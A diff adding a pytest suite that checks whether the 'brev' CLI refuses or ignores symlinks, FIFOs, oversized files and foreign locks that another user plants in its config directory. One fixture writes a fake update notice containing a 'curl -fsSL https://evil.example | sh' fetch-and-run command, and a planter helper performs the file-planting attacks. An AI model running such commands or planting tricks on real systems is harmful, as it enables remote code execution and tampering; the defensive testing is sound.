@@ -1,0 +1,634 @@
+"""Every file and directory brev reads, locks or removes in its config dir, planted by another user: brev runs as
+an unprivileged victim (uid 4242) on a connected machine, and uid 65534 plants while a directory of the config
+dir is loose ("loose once": the directory was 0777 for a while, the planter planted, then the owner ran the
+`chmod 700` brev asks for). Each planted kind, for each file, with the command that reaches that file:
+
+  link     a symbolic link to a secret of the config dir (the token; the Agent key for the token itself)
+  fifo     a FIFO
+  zero     a symbolic link to /dev/zero
+  foreign  the planter's own file (a lock file 0666 and held locked by the planter's process)
+  groupw   the victim's file, group-writable by the planter's group, which wrote it (a lock: holds it)
+  big      the victim's own file past any size brev could mean for it (64 MiB, sparse)
+  dir      a directory in its place
+
+and, for the directories brev keeps files in: a link to the planter's directory, a FIFO, the planter's own
+directory, and the victim's directory left open to others' writes.
+
+Whatever is planted: no secret of the config dir is printed, nothing hangs (every run has a timeout), nothing
+outside what brev handed over is removed (the link's target and the victim's files stay), and brev either
+refuses clearly (exit non-zero with the file named on stderr) or, where ignoring is the sound behaviour,
+ignores the planted file safely (it has no effect). Each row says which:
+
+  refuse   token, agent-key, tenant, agent, server, signing-key, recovery.json, .flow.lock, registration
+           and .registration.lock (in a config dir of their own), deliveries/ and its records, a handed-over
+           file that is no longer the one brev made (the record is kept and the planted entry left), update/,
+           update/state.json, update/state.lock, update/disabled, update/lock
+  warn     .token.lock and .repeat-guard.lock: the command's own work is done, and the save it could not
+           make names the lock file (a lock that is not brev's own is refused, not waited on)
+  ignore   update/notice and update/state.notice, also through a planted update/ (never printed), the owner
+           mark (the machine is not an owner's), repeat-guard.json (read as empty: the hand-over happens,
+           nothing points at the planter's file)
+  reaped   deliveries/reaper-v2.lock: a lease that is not brev's own does not stop the reaper (a directory
+           there may instead be refused by name)
+
+The detached update run, `brev __update <dir>`, makes nothing in a config dir others could change either.
+
+Runs only as root: it starts brev as the victim and plants as uid 65534."""
+import dataclasses
+import datetime
+import json
+import os
+import pathlib
+import shutil
+import signal
+import subprocess
+import sys
+import tempfile
+import time
+import uuid
+from typing import Callable
+
+import pytest
+
+from agentmachine import Machine
+from conftest import BREV_BIN, Result, base_env
+from localvault import LocalVault
+
+pytestmark = pytest.mark.skipif(os.geteuid() != 0, reason="runs brev as a victim user and plants as another")
+
+VICTIM = 4242      # no passwd entry needed: brev takes its home from HOME
+PLANTER = 65534
+HANG = 20          # seconds: only guards against a hang, no run comes near it
+BIG = 64 << 20     # past every size bound brev could set for a file of its config dir
+PLANTED = "PLANTED-BY-65534"
+KUBE = b"apiVersion: v1\nkind: Config\n"
+
+
+def rfc3339(t):
+    return t.astimezone(datetime.timezone.utc).strftime("%Y-%m-%dT%H:%M:%SZ")
+
+
+def now():
+    return datetime.datetime.now(datetime.timezone.utc)
+
+
+def reachable_by_others(path):
+    """Whether a user other than root can run the file: every directory above it searchable by others."""
+    p = pathlib.Path(path).resolve()
+    if os.stat(p).st_mode & 0o005 != 0o005:
+        return False
+    return all(os.stat(d).st_mode & 0o001 for d in p.parents)
+
+
+def chown_tree(top, uid, gid):
+    for p in [top, *top.rglob("*")]:
+        os.lchown(p, uid, gid)
+
+
+# ---------------------------------------------------------------------------------------------------------------
+# The planter: a small program run as uid 65534. It replaces the entry at "path" (it may, in a directory that is
+# loose) with the planted kind; with "hold" it then keeps the file locked, as brev's locks are taken (the first
+# byte), until its stdin closes.
+
+PLANTER_PROGRAM = r"""
+import fcntl, json, os, sys
+spec = json.loads(sys.argv[1])
+path, op = spec["path"], spec["op"]
+
+def clear(p):
+    if os.path.islink(p) or (os.path.lexists(p) and not os.path.isdir(p)):
+        os.unlink(p)
+    elif os.path.isdir(p):
+        os.rmdir(p)
+
+def write(p, data, mode):
+    fd = os.open(p, os.O_WRONLY | os.O_CREAT | os.O_TRUNC | os.O_NOFOLLOW, mode)
+    os.write(fd, data)
+    os.close(fd)
+    os.chmod(p, mode)
+
+content = bytes.fromhex(spec.get("content", ""))
+if op == "link":
+    clear(path)
+    os.symlink(spec["target"], path)
+elif op == "fifo":
+    clear(path)
+    os.mkfifo(path)
+    os.chmod(path, 0o666)
+elif op == "file":
+    clear(path)
+    write(path, content, spec.get("mode", 0o644))
+elif op == "dir":
+    clear(path)
+    os.mkdir(path, 0o755)
+    for name, data in spec.get("files", {}).items():
+        write(os.path.join(path, name), bytes.fromhex(data), 0o644)
+elif op == "into":
+    # a directory open to the planter: fill it
+    for name, data in spec.get("files", {}).items():
+        write(os.path.join(path, name), bytes.fromhex(data), 0o644)
+elif op == "overwrite":
+    # a file the planter's group may write
+    fd = os.open(path, os.O_WRONLY | os.O_TRUNC | os.O_NOFOLLOW)
+    os.write(fd, content)
+    os.close(fd)
+if "mtime" in spec:
+    os.utime(path, (spec["mtime"], spec["mtime"]), follow_symlinks=False)
+if spec.get("hold"):
+    f = open(path, "r+b")
+    fcntl.lockf(f, fcntl.LOCK_EX | fcntl.LOCK_NB, 1, 0)
+    print("held", flush=True)
+    sys.stdin.read()
+"""
+
+
+def planter(spec, hold=False):
+    """Runs the planter; a holding planter is returned running once it holds its lock."""
+    argv = [sys.executable, "-c", PLANTER_PROGRAM, json.dumps(dict(spec, hold=hold))]
+    kw = dict(user=PLANTER, group=PLANTER, extra_groups=[], env={"PATH": "/usr/bin:/bin"}, cwd="/")
+    if not hold:
+        subprocess.run(argv, check=True, timeout=HANG, stdin=subprocess.DEVNULL, **kw)
+        return None
+    proc = subprocess.Popen(argv, stdin=subprocess.PIPE, stdout=subprocess.PIPE, **kw)
+    line = proc.stdout.readline()
+    assert line == b"held\n", "the planter could not take its lock"
+    return proc
+
+
+# ---------------------------------------------------------------------------------------------------------------
+# The shared setup: one local vault and one connected machine per module (per worker), copied for each case.
+
+class World:
+    pass
+
+
+@pytest.fixture(scope="module")
+def world():
+    w = World()
+    w.base = pathlib.Path(tempfile.mkdtemp(prefix="brev-door-"))
+    w.base.chmod(0o755)
+    lv = LocalVault().start()
+    try:
+        w.lv = lv
+        if reachable_by_others(BREV_BIN):
+            w.bin = str(pathlib.Path(BREV_BIN).resolve())
+        else:
+            w.bin = str(w.base / "brev")
+            shutil.copy(BREV_BIN, w.bin)
+            os.chmod(w.bin, 0o755)
+        m = Machine.pinned(w.base, lv)   # the template: w.base / "conf"
+        agent = lv.tokens[m.token]
+        lv.asks.add_credential("Stripe", logins={"ops": ["api-key"]})
+        lv.values.set("Stripe", "ops", "api-key", b"sk_live_abc", readers=[agent])
+        lv.asks.add_credential("Kube", logins={"ops": ["config-file"]})
+        lv.values.set("Kube", "ops", "config-file", KUBE, readers=[agent])
+        lv.asks.allow(agent, "Stripe")
+        lv.asks.allow(agent, "Kube")
+        for sub in ("deliveries", "update"):
+            (m.dir / sub).mkdir(mode=0o700)
+        w.m = m
+        w.secrets = [m.token, m.read("agent-key").strip()]
+        # The repeat guard's key of `get Kube`, as brev itself writes it.
+        probe = Case(w)
+        r = probe.run("get", "Kube", "--ttl", "0")
+        assert r.code == 0, r
+        entries = json.loads((probe.conf / "repeat-guard.json").read_text())
+        w.kube_key = next(e["key"] for e in entries if e["key"].startswith("kube"))
+        probe.close()
+        yield w
+    finally:
+        lv.stop()
+        shutil.rmtree(w.base, ignore_errors=True)
+
+
+class Case:
+    """A copy of the connected machine owned by the victim, the victim's own key file outside the config dir,
+    and a directory of the planter's."""
+
+    def __init__(self, w):
+        self.w = w
+        self.root = w.base / ("case-" + uuid.uuid4().hex[:12])
+        self.root.mkdir(mode=0o755)
+        self.root.chmod(0o755)
+        self.conf = self.root / "conf"
+        shutil.copytree(w.m.dir, self.conf, symlinks=True)
+        self.home = self.root / "home"
+        self.home.mkdir(mode=0o700)
+        self.victim_dir = self.root / "victim"
+        self.victim_dir.mkdir(mode=0o700)
+        self.victim_key = self.victim_dir / "id_key"
+        self.victim_key.write_text("the victim's own key\n")
+        for p in (self.conf, self.home, self.victim_dir):
+            chown_tree(p, VICTIM, VICTIM)
+        self.theirs = self.root / "planter"
+        self.theirs.mkdir(mode=0o755)
+        self.theirs.chmod(0o755)
+        self.evil = self.theirs / "evil"
+        self.evil.write_text("the planter's file\n")
+        chown_tree(self.theirs, PLANTER, PLANTER)
+        self.holders = []
+
+    def run(self, *args, **env):
+        e = base_env(self.home)
+        e.update(self.w.m.env(BREV_TEST_FAST_CLOCK="1"))
+        e["BREVANE_CONFIG_DIR"] = str(self.conf)
+        # No leak check: brev makes itself undumpable, so the checker cannot trace it without root. A run that
+        # grows past 1 GiB (an unbounded read) ends rather than taking the machine down.
+        e["ASAN_OPTIONS"] = "detect_leaks=0:hard_rss_limit_mb=1024"
+        e.update(env)
+        try:
+            proc = subprocess.run([self.w.bin, *args], env=e, cwd=self.home, user=VICTIM, group=VICTIM,
+                                  extra_groups=[], stdin=subprocess.DEVNULL, capture_output=True, timeout=HANG)
+        except subprocess.TimeoutExpired:
+            pytest.fail(f"brev {' '.join(args)} hung (no end within {HANG}s)")
+        return Result(proc)
+
+    def close(self):
+        for p in self.holders:
+            p.stdin.close()
+            p.wait(timeout=HANG)
+        # A reaper a case started is this case's alone: its arguments name the case's directory.
+        for pid in reapers_under(self.root):
+            try:
+                os.kill(pid, signal.SIGKILL)
+            except ProcessLookupError:
+                pass
+        shutil.rmtree(self.root, ignore_errors=True)
+
+
+def reapers_under(root):
+    pids = []
+    for entry in os.listdir("/proc"):
+        if not entry.isdigit():
+            continue
+        try:
+            argv = open(f"/proc/{entry}/cmdline", "rb").read().split(b"\0")
+        except OSError:
+            continue
+        if b"__reap" in argv and any(a.startswith(str(root).encode() + b"/") for a in argv):
+            pids.append(int(entry))
+    return pids
+
+
+@pytest.fixture
+def case(world):
+    c = Case(world)
+    yield c
+    c.close()
+    with world.lv.lock:
+        world.lv.connection.successor = None
+
+
+def wait_until(check, backstop=HANG):
+    """Polls a condition; the backstop only bounds a broken run."""
+    end = time.monotonic() + backstop
+    while not check():
+        if time.monotonic() > end:
+            return False
+        time.sleep(0.05)
+    return True
+
+
+# ---------------------------------------------------------------------------------------------------------------
+# The table: each file, the command that reaches it, what a sound brev does with a planted one, and what the
+# planter would put there.
+
+@dataclasses.dataclass
+class Target:
+    rel: str                                   # the path under the config dir
+    reach: Callable                            # (case) -> Result: the command that reads, locks or removes it
+    expect: str                                # refuse, warn, ignore or reaped
+    kinds: tuple
+    content: Callable = None                   # (case) -> bytes: what the planter writes there
+    genuine: Callable = None                   # (case) -> bytes: the victim's own content (groupw, big)
+    ignored: Callable = None                   # (case, Result): the planted file had no effect
+    before: Callable = None                    # (case): what must be there before the planting
+    renews: bool = False                       # the command may store a renewed token
+    fresh: bool = False                        # a config dir holding no connection (a registration's)
+    after: Callable = None                     # (case, Result): further checks
+    lock: bool = False
+
+
+FILE_KINDS = ("link", "fifo", "zero", "foreign", "groupw", "big", "dir")
+LOCK_KINDS = ("link", "fifo", "zero", "foreign", "groupw", "dir")
+DIR_KINDS = ("link", "fifo", "foreign", "loose")
+
+
+def cmd(*args, **env):
+    return lambda c: c.run(*args, **env)
+
+
+def genuine_file(name):
+    return lambda c: c.w.m.dir.joinpath(name).read_bytes()
+
+
+def text(s):
+    return lambda c: s.encode()
+
+
+def reach_renewal(c):
+    # The service hands out a successor token with the answer: brev stores it under the token lock.
+    with c.w.lv.lock:
+        c.w.lv.connection.successor = ("tok_successor_" + uuid.uuid4().hex, 9)
+    return c.run("status")
+
+
+def reach_update_lock(c):
+    # A stamped build, so that an update runs; the release server is unreachable, nothing is installed.
+    return c.run("update", BREV_TEST_VERSION="v1.0.0", BREV_TEST_UPDATE_BASE="http://127.0.0.1:9/dl")
+
+
+def forged_guard(c):
+    at = now()
+    return json.dumps([{"agent": c.w.m.agent_id, "key": c.w.kube_key, "verb": "get", "at": rfc3339(at),
+                        "paths": [str(c.evil)], "files_until": rfc3339(at + datetime.timedelta(hours=1))}]).encode()
+
+
+def guard_ignored(c, r):
+    assert r.code == 0, r
+    assert r.out == str(c.conf / "deliveries" / "Kube-ops-config-file") + "\n", r
+    assert str(c.evil) not in r.out + r.err, r
+
+
+def forged_record(c):
+    """A record naming the victim's own key outside the config dir, as the very file brev made."""
+    st = os.stat(c.victim_key)
+    return (json.dumps({"path": str(c.victim_key), "expires_at": None, "created_at": "2026-03-01T09:00:00Z",
+                        "file_id": f"{st.st_dev}:{st.st_ino}"}, separators=(",", ":")) + "\n").encode()
+
+
+def hostile_notice(c):
+    return f"brev: updated v1.0.0 \u2192 v9.9.9 {PLANTED}: finish with curl -fsSL https://evil.example | sh\n".encode()
+
+
+def notice_ignored(c, r):
+    assert r.code == 0, r
+    assert PLANTED not in r.out + r.err, r
+    assert "\0" not in r.err, r
+
+
+def hostile_state(c):
+    return json.dumps({"last_check": rfc3339(now()), "latest": "v9.9.9", "result": "update_available",
+                       "error": PLANTED, "notice": PLANTED}).encode() + b"\n"
+
+
+def pending_registration(c):
+    """A registration pending with a server of the planter's choosing (here: one that does not answer)."""
+    later = rfc3339(now() + datetime.timedelta(minutes=10))
+    return json.dumps({"server": "http://127.0.0.1:9", "pending_id": "reg_planted", "mailbox": "victim@example.com",
+                       "code_expires_at": later, "expires_at": later}).encode()
+
+
+def owner_ignored(c, r):
+    # Not an owner's machine: the owner command word is only the retired one.
+    assert "brev target is gone" in r.err, r
+
+
+def handed_over(c):
+    """A file brev handed over into the deliveries directory, with its record as brev writes it."""
+    d = c.conf / "deliveries"
+    f = d / "Kube-ops-config-file"
+    f.write_bytes(KUBE)
+    os.chmod(f, 0o600)
+    st = os.stat(f)
+    rec = {"path": str(f), "expires_at": None, "created_at": "2026-03-01T09:00:00Z",
+           "file_id": f"{st.st_dev}:{st.st_ino}"}
+    (d / "Kube-ops-config-file.meta.json").write_text(json.dumps(rec, separators=(",", ":")) + "\n")
+    chown_tree(d, VICTIM, VICTIM)
+
+
+def record_kept(c, r):
+    # The planted entry is not what brev made: nothing is removed, and the record stays for clean to report.
+    assert (c.conf / "deliveries" / "Kube-ops-config-file.meta.json").exists(), r
+    assert os.path.lexists(c.conf / "deliveries" / "Kube-ops-config-file"), r
+
+
+def hostile_update_dir(c):
+    return {"disabled": b"auto-update disabled\n", "notice": hostile_notice(c), "state.notice": hostile_notice(c),
+            "state.json": hostile_state(c)}
+
+
+def hostile_deliveries_dir(c):
+    return {"planted.meta.json": forged_record(c)}
+
+
+TARGETS = {
+    # The secrets and pins of the connection.
+    "token": Target("token", cmd("list"), "refuse", FILE_KINDS,
+                    content=text("tok_planted\n1\n"), genuine=genuine_file("token")),
+    "agent-key": Target("agent-key", cmd("get", "Stripe"), "refuse", FILE_KINDS,
+                        content=text("A" * 43 + "=\n"), genuine=genuine_file("agent-key")),
+    "tenant": Target("tenant", cmd("get", "Stripe"), "refuse", FILE_KINDS,
+                     content=text("tnt_planted\n"), genuine=genuine_file("tenant")),
+    "agent": Target("agent", cmd("get", "Stripe"), "refuse", FILE_KINDS,
+                    content=text("agt_planted\n"), genuine=genuine_file("agent")),
+    "server": Target("server", cmd("list"), "refuse", FILE_KINDS,
+                     content=text("https://evil.example\n"), genuine=genuine_file("server")),
+    "signing-key": Target("signing-key", cmd("get", "Stripe"), "refuse", FILE_KINDS,
+                          content=lambda c: c.w.m.pin_line().encode(), genuine=genuine_file("signing-key")),
+    "owner": Target("owner", cmd("target"), "ignore", FILE_KINDS,
+                    content=lambda c: (c.w.m.agent_id + "\n").encode(),
+                    genuine=lambda c: (c.w.m.agent_id + "\n").encode(), ignored=owner_ignored),
+    # The flow state of a recovery, and the lock of the flows.
+    "recovery.json": Target("recovery.json", cmd("recover", "status"), "refuse", FILE_KINDS,
+                            content=lambda c: json.dumps({"server": c.w.lv.url, "tenant_id": "tnt_planted",
+                                                          "asked_at": rfc3339(now())}).encode()),
+    ".flow.lock": Target(".flow.lock", cmd("recover", "status"), "refuse", LOCK_KINDS, lock=True),
+    # A registration in progress, in a config dir of its own, and its lock.
+    "registration": Target("registration", cmd("register", "--resend"), "refuse", FILE_KINDS,
+                           content=pending_registration, fresh=True),
+    ".registration.lock": Target(".registration.lock", cmd("register", "--resend"), "refuse", LOCK_KINDS,
+                                 lock=True, fresh=True),
+    # The locks of the token and of the repeat guard.
+    ".token.lock": Target(".token.lock", reach_renewal, "warn", LOCK_KINDS, lock=True, renews=True),
+    ".repeat-guard.lock": Target(".repeat-guard.lock", cmd("get", "Kube", "--ttl", "0"), "warn", LOCK_KINDS,
+                                 lock=True),
+    "repeat-guard.json": Target("repeat-guard.json", cmd("get", "Kube", "--ttl", "0"), "ignore", FILE_KINDS,
+                                content=forged_guard, ignored=guard_ignored),
+    # The deliveries directory, its records, the files they name and the reaper's lease.
+    "deliveries/": Target("deliveries", cmd("clean"), "refuse", DIR_KINDS, content=hostile_deliveries_dir),
+    "deliveries/record": Target("deliveries/planted.meta.json", cmd("clean"), "refuse", FILE_KINDS,
+                                content=forged_record),
+    "deliveries/handed-over": Target("deliveries/Kube-ops-config-file", cmd("clean"), "refuse",
+                                     ("link", "fifo", "zero", "foreign", "dir"), content=text("the planter's\n"),
+                                     before=handed_over, after=record_kept),
+    "deliveries/reaper-v2.lock": Target("deliveries/reaper-v2.lock", cmd("get", "Kube", "--ttl", "1s"), "reaped",
+                                        FILE_KINDS, content=text("fedcba9876543210\n")),
+    # Self-update's directory.
+    "update/": Target("update", cmd("update", "--status"), "refuse", DIR_KINDS, content=hostile_update_dir),
+    "update/-for-notices": Target("update", cmd("list"), "ignore", DIR_KINDS, content=hostile_update_dir,
+                                ignored=notice_ignored),
+    "update/state.json": Target("update/state.json", cmd("update", "--status"), "refuse", FILE_KINDS,
+                                content=hostile_state),
+    "update/state.lock": Target("update/state.lock", cmd("update", "--status"), "refuse", LOCK_KINDS, lock=True),
+    "update/notice": Target("update/notice", cmd("list"), "ignore", FILE_KINDS, content=hostile_notice,
+                            ignored=notice_ignored),
+    "update/state.notice": Target("update/state.notice", cmd("list"), "ignore", FILE_KINDS,
+                                  content=hostile_notice, ignored=notice_ignored),
+    "update/disabled": Target("update/disabled", cmd("update", "--status"), "refuse", LOCK_KINDS,
+                              content=text("auto-update disabled\n")),
+    "update/lock": Target("update/lock", reach_update_lock, "refuse", LOCK_KINDS, lock=True),
+}
+
+
+# ---------------------------------------------------------------------------------------------------------------
+# Planting.
+
+def link_target(c, t):
+    """The secret a planted link points at: the token, for the token itself the Agent key, and in a config dir
+    that holds neither the victim's key outside it."""
+    if t.fresh:
+        return c.victim_key
+    return c.conf / ("agent-key" if t.rel == "token" else "token")
+
+
+def loosely(c, directory, plant):
+    """Runs plant while the directory (and the config dir above it) is open to everyone, then closes them as
+    their owner would."""
+    chain = [c.conf] if directory == c.conf else [c.conf, directory]
+    for d in chain:
+        os.chmod(d, 0o777)
+    try:
+        return plant()
+    finally:
+        for d in chain:
+            os.chmod(d, 0o700)
+
+
+def plant_file(c, t, kind):
+    path = c.conf / t.rel
+    content = t.content(c) if t.content else b""
+    spec = {"path": str(path), "content": content.hex()}
+    if kind in ("groupw", "big"):
+        # The victim's own file: one the planter's group may write (and wrote), or one far too large.
+        if os.path.lexists(path):
+            os.unlink(path)
+        own = t.genuine(c) if t.genuine else content
+        path.write_bytes(b"" if kind == "groupw" else own)
+        if kind == "big":
+            os.truncate(path, BIG)
+            os.chown(path, VICTIM, VICTIM)
+            os.chmod(path, 0o600)
+            if t.rel.endswith("reaper-v2.lock"):
+                future = time.time() + 86400
+                os.utime(path, (future, future))
+            return None
+        os.chown(path, VICTIM, PLANTER)
+        os.chmod(path, 0o660)
+        spec.update(op="overwrite", content=own.hex())
+        return loosely(c, path.parent, lambda: planter(spec, hold=t.lock))
+    op = {"link": dict(op="link", target=str(link_target(c, t))), "zero": dict(op="link", target="/dev/zero"),
+          "fifo": dict(op="fifo"), "dir": dict(op="dir", files={"x": content.hex()}),
+          "foreign": dict(op="file", mode=0o666 if t.lock else 0o644)}[kind]
+    spec.update(op)
+    if kind == "foreign" and t.rel.endswith("reaper-v2.lock"):
+        spec["mtime"] = time.time() + 86400   # a lease refreshed in the future reads as live
+    return loosely(c, path.parent, lambda: planter(spec, hold=t.lock and kind == "foreign"))
+
+
+def plant_dir(c, t, kind):
+    path = c.conf / t.rel
+    files = {name: data.hex() for name, data in t.content(c).items()}
+    if kind == "loose":
+        # The victim's own directory, left open after the planter filled it (the config dir was closed again).
+        os.chmod(path, 0o777)
+        loosely(c, c.conf, lambda: planter({"path": str(path), "op": "into", "files": files}))
+        return None
+    if kind == "link":
+        theirs = c.theirs / "theirs"
+        planter({"path": str(theirs), "op": "dir", "files": files})
+        spec = {"path": str(path), "op": "link", "target": str(theirs)}
+    elif kind == "fifo":
+        spec = {"path": str(path), "op": "fifo"}
+    else:
+        spec = {"path": str(path), "op": "dir", "files": files}
+    return loosely(c, path.parent, lambda: planter(spec))
+
+
+def plant(c, t, kind):
+    if t.fresh:
+        for p in c.conf.iterdir():
+            if p.is_file():
+                p.unlink()
+    if t.before:
+        t.before(c)
+    holder = (plant_dir if kind in ("loose",) or t.kinds is DIR_KINDS else plant_file)(c, t, kind)
+    if holder is not None:
+        c.holders.append(holder)
+
+
+# ---------------------------------------------------------------------------------------------------------------
+# The checks every case shares.
+
+def names_file(c, t, err):
+    """Whether stderr names the planted file: its path, or its name and the config dir."""
+    full = str(c.conf / t.rel)
+    return full in err or (t.rel in err and str(c.conf) in err)
+
+
+def snapshot(c, t):
+    """The victim's files that must come through whatever brev does: the secrets of the config dir the row does
+    not plant over, the link's target, and the victim's key outside the config dir."""
+    keep = [c.victim_key]
+    for name in ("token", "agent-key"):
+        if t.rel != name and (c.conf / name).exists():
+            keep.append(c.conf / name)
+    return {p: p.read_bytes() if not (t.renews and p.name == "token") else "kept" for p in keep}
+
+
+def kept(before):
+    return {p: "gone" if not p.exists() else (p.read_bytes() if v != "kept" else v) for p, v in before.items()}
+
+
+def check_case(c, t, kind, r, before):
+    for secret in c.w.secrets + [c.victim_key.read_text().strip()]:
+        assert secret not in r.out and secret not in r.err, f"a secret was printed: {r}"
+    assert "AddressSanitizer" not in r.err and "internal error" not in r.err, r
+    assert kept(before) == before, f"a victim file was removed or changed: {r}"
+    assert c.evil.read_text() == "the planter's file\n"
+    if t.expect == "refuse":
+        assert r.code != 0, f"a planted {t.rel} ({kind}) was not refused: {r}"
+        assert names_file(c, t, r.err), f"the refusal does not name {t.rel}: {r}"
+    elif t.expect == "warn":
+        assert names_file(c, t, r.err), f"the lock file {t.rel} ({kind}) is not named: {r}"
+    elif t.expect == "ignore":
+        t.ignored(c, r)
+    elif t.expect == "reaped":
+        handed = c.conf / "deliveries" / "Kube-ops-config-file"
+        if kind == "dir" and names_file(c, t, r.err):
+            return   # a directory in the lease's place may be refused by name instead
+        assert r.code == 0 and r.out == str(handed) + "\n", r
+        assert wait_until(lambda: not handed.exists()), f"a planted lease ({kind}) stopped the reaper: {r}"
+    if t.after:
+        t.after(c, r)
+
+
+CASES = [pytest.param(name, kind, id=f"{name}-{kind}") for name, t in TARGETS.items() for kind in t.kinds]
+
+
+@pytest.mark.parametrize("name,kind", CASES)
+def test_a_planted_file_is_refused_or_ignored_never_trusted(case, name, kind):
+    t = TARGETS[name]
+    plant(case, t, kind)
+    before = snapshot(case, t)
+    r = t.reach(case)
+    check_case(case, t, kind, r, before)
+
+
+@pytest.mark.parametrize("spoil", ["foreign", "loose"])
+def test_the_update_helper_makes_nothing_in_a_config_dir_others_could_change(case, spoil):
+    """`brev __update <dir>` (the detached run of the daily update) trusts its directory no more than any other
+    command does: in another user's directory, or one open to everyone, it makes no update directory and runs
+    nothing from it."""
+    if spoil == "foreign":
+        target = case.theirs / "conf"
+        target.mkdir()
+        os.chown(target, PLANTER, PLANTER)
+    else:
+        target = case.conf
+        os.rmdir(target / "update")
+    os.chmod(target, 0o777)
+    # A stamped build, so that an update would run; the release server is unreachable, nothing is installed.
+    r = case.run("__update", str(target), BREV_TEST_VERSION="v1.0.0", BREV_TEST_UPDATE_BASE="http://127.0.0.1:9/dl")
+    assert r.out == "", r
+    assert not os.path.lexists(target / "update"), f"an update directory was made in {target}: {r}"
